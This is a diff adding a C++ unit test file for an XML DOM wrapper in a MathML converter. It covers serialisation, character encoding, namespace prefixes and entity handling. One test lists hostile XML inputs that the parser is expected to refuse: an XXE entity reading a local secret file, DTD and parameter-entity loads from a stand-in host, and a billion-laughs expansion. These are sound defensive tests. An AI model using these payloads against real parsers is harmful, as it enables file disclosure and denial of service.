@@ -1,0 +1,168 @@
+#include "convert/model/mlxml.h"
+
+#include <gtest/gtest.h>
+
+#include <cstdio>
+#include <fstream>
+
+#include "convert/model/mlerror.h"
+
+namespace {
+
+std::string Xml(CMlXMLDocument& d) { return d.GetXML(false); }
+
+}  // namespace
+
+TEST(MlXml, BuildAndSerialiseWithoutDeclaration) {
+  CMlXMLDocument d;
+  ASSERT_TRUE(d.CreateByRoot("root", ""));
+  CMlXMLElement root = d.GetRootElement();
+  d.SetPrefix("m");
+  CMlXMLElement math = d.CreateElement("math");
+  root.AppendChild(math);
+  math.SetAttribute("xmlns:m", "http://www.w3.org/1998/Math/MathML");
+  math.AppendChild(d.CreateTextNode("&#x3b1;<"));
+  math.InsertFirstChild(d.CreateComment("a--b-"));
+  std::string flat = Xml(d);
+  EXPECT_EQ(flat,
+            "<root><m:math xmlns:m=\"http://www.w3.org/1998/Math/MathML\"><!--a- -b- -->&amp;#x3b1;&lt;</m:math></root>");
+  std::string pretty = d.GetXML(true);
+  EXPECT_NE(pretty, flat);
+  EXPECT_EQ(pretty.rfind("<?xml", 0), std::string::npos);
+  std::string squeezed;
+  for (char c : pretty)
+    if (c != '\n' && c != ' ') squeezed += c;
+  std::string flat_squeezed;
+  for (char c : flat)
+    if (c != '\n' && c != ' ') flat_squeezed += c;
+  EXPECT_EQ(squeezed, flat_squeezed);
+}
+
+TEST(MlXml, Windows1252SurvivesTheDom) {
+  CMlXMLDocument d;
+  ASSERT_TRUE(d.CreateByRoot("r", ""));
+  CMlXMLElement r = d.GetRootElement();
+  r.SetAttribute("a", "\xE9\x80");
+  CMlXMLNode t = r.AppendChild(d.CreateTextNode("caf\xE9 \x80"));
+  EXPECT_EQ(t.GetNodeValue(), "caf\xE9 \x80");
+  EXPECT_EQ(r.GetAttribute("a"), "\xE9\x80");
+  EXPECT_TRUE(t.HasNonAsciiValue());
+  // Serialised text is narrow again, and control characters never reach it raw.
+  r.AppendChild(d.CreateTextNode(std::string("x\x01y")));
+  EXPECT_EQ(Xml(d), "<r a=\"\xE9\x80\">caf\xE9 \x80x?y</r>");
+}
+
+TEST(MlXml, ParseRoundTripAndNameRules) {
+  CMlXMLDocument d;
+  ASSERT_TRUE(d.CreateByXML("<m:math xmlns:m=\"urn:x\"><m:mi a=\"v\">x</m:mi><m>y</m></m:math>"));
+  CMlXMLElement root = d.GetRootElement();
+  CMlXMLNode::SetNamePrefix("");
+  EXPECT_EQ(root.GetNodeName(), "m:math");
+  CMlXMLNode::SetNamePrefix("m:");
+  CMlXMLNodeList kids = root.GetChildNodes();
+  ASSERT_EQ(kids.GetLength(), 2);
+  EXPECT_EQ(kids.Item(0).GetNodeName(), "mi");
+  EXPECT_EQ(kids.Item(1).GetNodeName(), "m");
+  EXPECT_TRUE(kids.Item(5).IsNull());
+  EXPECT_EQ(kids.Item(0).GetAttribute("a"), "v");
+  EXPECT_EQ(kids.Item(0).GetAttribute("b"), "");
+  EXPECT_EQ(kids.Item(0).GetAttributeChar("a"), 'v');
+  EXPECT_EQ(kids.Item(0).GetAttributeChar("b"), 0);
+  EXPECT_FALSE(kids.Item(0).HasAttribute("b"));
+  EXPECT_EQ(kids.Item(0).GetParentNode().GetNodeName(), "math");
+  EXPECT_EQ(kids.Item(1).GetPreviousSibling().GetNodeName(), "mi");
+  CMlXMLNode::SetNamePrefix("");
+  EXPECT_EQ(Xml(d), "<m:math xmlns:m=\"urn:x\"><m:mi a=\"v\">x</m:mi><m>y</m></m:math>");
+}
+
+TEST(MlXml, InvisibleTimesAndValueWalk) {
+  CMlXMLDocument d;
+  ASSERT_TRUE(d.CreateByXML("<r><a>&#x2062;b</a><b>a&#x2062;</b><c>  a&#x2062;b</c></r>"));
+  CMlXMLNodeList kids = d.GetRootElement().GetChildNodes();
+  EXPECT_EQ(kids.Item(0).GetChildNodes().Item(0).GetNodeValue(), "");
+  EXPECT_EQ(kids.Item(1).GetChildNodes().Item(0).GetNodeValue(), "a?");  // U+2062 has no Windows-1252 byte
+  CMlXMLNode v = kids.Item(2).GetChildNodes().Item(0);
+  bool non_ascii = true;
+  unsigned short unit = 0;
+  std::string text;
+  int pos = 0;
+  EXPECT_FALSE(v.GetNextValueChar(&non_ascii, &unit, &text, &pos));
+  EXPECT_EQ(unit, 'a');
+  EXPECT_FALSE(non_ascii);
+  EXPECT_EQ(text, "a");
+  EXPECT_EQ(pos, 3);
+  EXPECT_FALSE(v.GetNextValueChar(&non_ascii, &unit, &text, &pos));
+  EXPECT_EQ(unit, 0x2062);
+  EXPECT_TRUE(non_ascii);
+  EXPECT_EQ(text, "");
+  EXPECT_EQ(pos, 4);
+  EXPECT_FALSE(v.GetNextValueChar(&non_ascii, &unit, &text, &pos));
+  EXPECT_EQ(pos, 5);
+  EXPECT_TRUE(v.GetNextValueChar(&non_ascii, &unit, &text, &pos));
+  EXPECT_EQ(pos, 5);
+}
+
+TEST(MlXml, BundledDtdResolvesMathEntities) {
+  ASSERT_GT(GetMathMLEntityDtdLength(), 1000u);
+  CMlXMLDocument d;
+  ASSERT_TRUE(d.CreateByXML("<!DOCTYPE math SYSTEM \"C:\\Users\\x\\MATHML.DTD\"><math><mi>&alpha;&InvisibleTimes;&Ropf;</mi></math>"));
+  CMlXMLNode t = d.GetRootElement().GetChildNodes().Item(0).GetChildNodes().Item(0);
+  EXPECT_EQ(t.GetNodeValue(), "???");  // three characters outside Windows-1252
+  CMlXMLDocument w;
+  ASSERT_TRUE(w.CreateByXML(
+      "<!DOCTYPE math PUBLIC \"-//W3C//DTD MathML 2.0//EN\" \"http://www.w3.org/Math/DTD/mathml2/mathml2.dtd\">"
+      "<math><mo>&le;</mo></math>"));
+}
+
+TEST(MlXml, HostileInputIsRefusedWithoutFileOrNetworkAccess) {
+  std::string secret = std::string(QV_TEST_OUT) + "/xml_secret.txt";
+  {
+    std::ofstream(secret) << "SECRET";
+  }
+  struct Case {
+    const char* name;
+    std::string xml;
+  } cases[] = {
+      {"file entity", "<!DOCTYPE r [<!ENTITY s SYSTEM \"file://" + secret + "\">]><r>&s;</r>"},
+      {"network dtd", "<!DOCTYPE r SYSTEM \"http://192.0.2.1/evil.dtd\"><r/>"},
+      {"parameter entity",
+       "<!DOCTYPE r [<!ENTITY % p SYSTEM \"http://192.0.2.1/p.ent\"> %p;]><r/>"},
+      {"billion laughs",
+       "<!DOCTYPE r [<!ENTITY a \"aaaaaaaaaa\"><!ENTITY b \"&a;&a;&a;&a;&a;&a;&a;&a;&a;&a;\">"
+       "<!ENTITY c \"&b;&b;&b;&b;&b;&b;&b;&b;&b;&b;\"><!ENTITY d \"&c;&c;&c;&c;&c;&c;&c;&c;&c;&c;\">"
+       "<!ENTITY e \"&d;&d;&d;&d;&d;&d;&d;&d;&d;&d;\"><!ENTITY f \"&e;&e;&e;&e;&e;&e;&e;&e;&e;&e;\">"
+       "<!ENTITY g \"&f;&f;&f;&f;&f;&f;&f;&f;&f;&f;\"><!ENTITY h \"&g;&g;&g;&g;&g;&g;&g;&g;&g;&g;\">]><r>&h;</r>"},
+      {"malformed", "<r><a></r>"},
+      {"not xml", "hello"},
+      {"empty", ""},
+      {"schema", "<r xmlns:xsi=\"http://www.w3.org/2001/XMLSchema-instance\" xsi:noNamespaceSchemaLocation=\"http://192.0.2.1/s.xsd\"><x/></r>"},
+  };
+  for (const Case& c : cases) {
+    ClearMlCollectors();
+    CMlXMLDocument d;
+    bool ok = d.CreateByXML(c.xml);
+    if (std::string(c.name) == "schema") {
+      // Schema hints are ignored, never loaded.
+      EXPECT_TRUE(ok) << c.name;
+      continue;
+    }
+    EXPECT_FALSE(ok) << c.name;
+    EXPECT_EQ(CMlError::GetInstance()->GetCode(), 2) << c.name;
+    EXPECT_EQ(CMlError::GetInstance()->GetWhere().rfind("CMlXMLDocument::CreateByXML", 0), 0u) << c.name;
+  }
+  std::remove(secret.c_str());
+}
+
+TEST(MlXml, EmptyWrappersAreHarmless) {
+  CMlXMLNode n;
+  EXPECT_EQ(n.GetNodeType(), 0);
+  EXPECT_EQ(n.GetNodeName(), "");
+  EXPECT_EQ(n.GetChildNodes().GetLength(), 0);
+  CMlXMLDocument d;
+  ClearMlCollectors();
+  EXPECT_TRUE(d.GetRootElement().IsNull());
+  EXPECT_EQ(CMlError::GetInstance()->GetWhere(), "CMlXMLDocument::GetRootElement");
+  bool ok = true;
+  EXPECT_EQ(d.GetXML(false, &ok), "");
+  EXPECT_FALSE(ok);
+}
